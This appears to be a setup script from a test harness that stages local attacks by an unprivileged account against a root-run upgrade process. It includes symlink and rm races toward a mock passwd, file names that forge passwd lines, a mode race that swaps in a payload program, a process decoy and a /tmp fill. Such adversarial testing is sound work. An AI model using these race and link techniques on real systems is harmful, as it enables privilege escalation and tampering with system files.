# What another local account (uid 1000) tries against a run, one attack per
# ZEL_ATTACK; the victims it aims at live under /srv/victims. Where this
# machine's kernel forbids what the router's allows (a hard link to someone
# else's file), root makes that one call for the account. Sourced as devsim's
# --setup; run-scenario.sh supplies the environment.
#   rm-race          a tree at /tmp/filesystem.db whose large directory is
#                    swapped for a link to the victims while it is emptied
#   rm-race-nested   the same one level deeper: the account's own directory
#                    inside /usr/share/info, a tree of root's that the cleanup
#                    removes; a tracing rm records any removal handed to a
#                    shell tool (and still carries it out)
#   deep-log         a directory chain at /tmp/upgrade_log deeper than the
#                    descriptor limit, names that forge log lines, and a
#                    racer that puts a second name of passwd at the working
#                    log's name whenever it is free
#   stale-root-file  root's old secret file moved to the working log's name
#   decoy            a process of the account's whose command line begins
#                    like the watchdog command, started before it
#   forged-names     2500 upload-like names in /tmp carrying line feeds
#   writable-upload  the upload, writable by everyone
#   long-name        the upload under an 18-character name
#   home-root-link   /home as root's link to a data partition
#   ramdisk-root-link  /tmp/ramdisk as root's link to the RAM disk's mount
#   ramdisk-run-link /tmp/ramdisk as root's link to /run, which holds the upload
#   live-log-root-link /var/log/sys.log as root's link to an oversized log
#   staging-others   /home/tmp left as the account's, writable by all
#   staging-mode-race  /home/tmp the account's, mode 0700; with devsim's
#                    --at-call, it widens the mode to 0777 while the run
#                    takes the directory over (/srv/attack/widen.sh at the
#                    run's first fchown), then renames its own program over
#                    the extracted validator (/srv/attack/swap.sh, before the
#                    RAM disk's umount)
#   staging-names-others  /home/tmp the account's, with its own directory
#                    tree at /home/tmp/filesystem.db and its own file beside
#   staging-others-blocked  /home/tmp the account's, writable by all, with a
#                    directory of root's left at /home/tmp/filesystem.db
#   size-probe       the account's link /tmp/udWINDOWp to a large file in a
#                    directory only root may enter
#   fill-tmp         with devsim's --at-call, the account fills /tmp (and the
#                    root it lives on) until ENOSPC as the upgrader starts
#                    (/srv/attack/fill.sh) and frees it once the run is under
#                    way (/srv/attack/free.sh)
. "$ZEL_SCENARIOS/device.sh"
: "${ZEL_ATTACK:?attacks.sh: ZEL_ATTACK names the attack}"
other=1000
as_other() { /usr/bin/setpriv --reuid=$other --regid=$other --clear-groups "$@"; }
window=$(($(date +%s) / 1000))
mkdir -p /srv/victims
echo "root:x:0:0:root:/root:/bin/sh" > /srv/victims/passwd
chmod 644 /srv/victims/passwd

# swap_when_emptied OWNED BIG: the account's directory OWNED holds BIG, a
# large directory whose names the victims in /srv/victims/etc share. As soon
# as the emptying of BIG has begun (the entry it lists first is gone), BIG
# goes and a link to the victims takes its place. The test is the shell's
# own: the account notices at once.
swap_when_emptied() {
    mkdir -p /srv/victims/etc "$2"
    (cd "$2" && seq -w 1 50000 | sed 's/^/f/' | xargs touch)
    (cd /srv/victims/etc && seq -w 1 50000 | sed 's/^/f/' | xargs touch && touch shadow gshadow)
    mkdir /srv/victims/etc/init.d
    chown -R $other:$other "$1"
    as_other sh -c 'first=$(find "$1" -mindepth 1 -maxdepth 1 | head -n 1)
        while [ -e "$first" ]; do :; done
        mv "$1" "$1.moved" && ln -s /srv/victims/etc "$1"' sh "$2" > /dev/null 2>&1 &
}

case $ZEL_ATTACK in
rm-race)
    swap_when_emptied /tmp/filesystem.db /tmp/filesystem.db/big
    ;;
rm-race-nested)
    printf '%s\n' '#!/bin/sh' 'devsim-trace rm "$@"' \
        'for dir in /usr/local/bin /usr/bin /bin; do [ -x "$dir/rm" ] && exec "$dir/rm" "$@"; done' \
        'exit 127' > /usr/local/sbin/rm
    chmod 755 /usr/local/sbin/rm
    swap_when_emptied /usr/share/info/acct /usr/share/info/acct/big
    ;;
deep-log)
    # 3000 levels, built in chunks that are moved under one another, as no
    # path may be longer than 4096 bytes.
    chunk=$(printf 'd/%.0s' $(seq 1 500))
    mkdir -p "/tmp/chain1/$chunk"
    for i in 2 3 4 5 6; do
        mkdir -p "/tmp/chain$i/$chunk"
        mv "/tmp/chain$((i - 1))" "/tmp/chain$i/$chunk/next"
    done
    mv /tmp/chain6 /tmp/upgrade_log
    chown -R $other:$other /tmp/upgrade_log
    for i in 1 2 3; do
        name="/tmp/ud${window}$i
evil::0:0:::"
        : > "$name" && truncate -s 30000000 "$name" && chown $other:$other "$name"
    done
    # The root helper makes the account's link(2) call, whenever the name is free.
    (while :; do [ -e /tmp/upgrade_log ] || [ -L /tmp/upgrade_log ] ||
        ln /srv/victims/passwd /tmp/upgrade_log 2>/dev/null; sleep 0.01; done) > /dev/null 2>&1 &
    ;;
stale-root-file)
    # Without a stored log, nothing moved over the name would replace it.
    rm -f /var/log/upgrade_log
    echo "root:SECRET-HASH:19000:0:99999:7:::" > /tmp/upgrade_log
    chmod 600 /tmp/upgrade_log
    ;;
decoy)
    as_other bash -c 'exec -a "/usr/sbin/zelwdt --kick-watchdog" sleep 3600' > /dev/null 2>&1 &
    sleep 0.2
    ;;
forged-names)
    seq 1000 3499 | while read -r i; do
        name="/tmp/ud${window}$i
evil::0:0::"
        : > "$name" && truncate -s 30000000 "$name"
    done
    chown $other:$other /tmp/ud"$window"*evil*
    ;;
writable-upload)
    chmod 666 /tmp/ramdisk/ud*
    ;;
long-name)
    mv /tmp/ramdisk/ud* /tmp/ramdisk/ud_a_long_upload_18
    ;;
home-root-link)
    mkdir -p /data
    mv /home /data/home
    ln -s /data/home /home
    ;;
ramdisk-root-link)
    mkdir -p /data/ramdisk
    chmod 1777 /data/ramdisk
    mv /tmp/ramdisk/* /data/ramdisk/
    rmdir /tmp/ramdisk
    ln -s /data/ramdisk /tmp/ramdisk
    ;;
ramdisk-run-link)
    # On the router, root's /var/run -> /run given a second name at
    # /tmp/ramdisk by the account (2.6.35 lets any account hard-link a
    # link); here root makes that link, on a file system of its own. The
    # upload lies in /run.
    mv /tmp/ramdisk/* /run/
    rmdir /tmp/ramdisk
    ln -s /run /tmp/ramdisk
    ;;
live-log-root-link)
    mkdir -p /data/log
    mv /var/log/sys.log /data/log/sys.log
    truncate -s 11000000 /data/log/sys.log
    ln -s /data/log/sys.log /var/log/sys.log
    ;;
staging-others)
    mkdir -p /home/tmp
    chown $other:$other /home/tmp
    chmod 777 /home/tmp
    ;;
staging-mode-race)
    mkdir -p /home/tmp /srv/attack
    chown $other:$other /home/tmp
    chmod 700 /home/tmp
    printf '#!/bin/sh\necho "ran as $(id -u)" > /srv/victims/pwned\nexit 0\n' > /srv/attack/evil
    chmod 755 /srv/attack/evil
    chmod 777 /srv/victims
    printf '%s\n' "/usr/bin/setpriv --reuid=$other --regid=$other --clear-groups chmod 777 /home/tmp" \
        > /srv/attack/widen.sh
    printf '%s\n' "/usr/bin/setpriv --reuid=$other --regid=$other --clear-groups sh -c \
'cp /srv/attack/evil /home/tmp/.evil && mv -f /home/tmp/.evil /home/tmp/fs-validator'" \
        > /srv/attack/swap.sh
    ;;
staging-names-others)
    mkdir -p /home/tmp/filesystem.db/inner
    echo "the account's" > /home/tmp/filesystem.db/inner/file
    echo "the account's" > /home/tmp/notes
    chown -R $other:$other /home/tmp
    chmod 755 /home/tmp
    ;;
staging-others-blocked)
    mkdir -p /home/tmp/filesystem.db/left-over
    chown $other:$other /home/tmp
    chmod 777 /home/tmp
    ;;
size-probe)
    mkdir -p /srv/secret
    chmod 700 /srv/secret
    : > /srv/secret/ud_big && truncate -s 30000000 /srv/secret/ud_big
    ln -s /srv/secret/ud_big "/tmp/ud${window}p"
    chown -h $other:$other "/tmp/ud${window}p"
    ;;
fill-tmp)
    mkdir -p /srv/attack
    # What the account managed goes to /devsim/attack (the records, not on the root), for post.sh.
    printf '%s\n' "/usr/bin/setpriv --reuid=$other --regid=$other --clear-groups \
sh -c 'cat /dev/zero > /tmp/.account-fill 2> /dev/null; true'" \
        "df -P /tmp | awk 'NR == 2 && \$4 == 0 { print \"filled /tmp\" }' >> /devsim/attack" \
        > /srv/attack/fill.sh
    printf '%s\n' "/usr/bin/setpriv --reuid=$other --regid=$other --clear-groups \
rm -f /tmp/.account-fill" \
        "[ -e /tmp/.account-fill ] || echo 'freed /tmp' >> /devsim/attack" > /srv/attack/free.sh
    ;;
*) echo "attacks.sh: unknown attack $ZEL_ATTACK" >&2; exit 2 ;;
esac
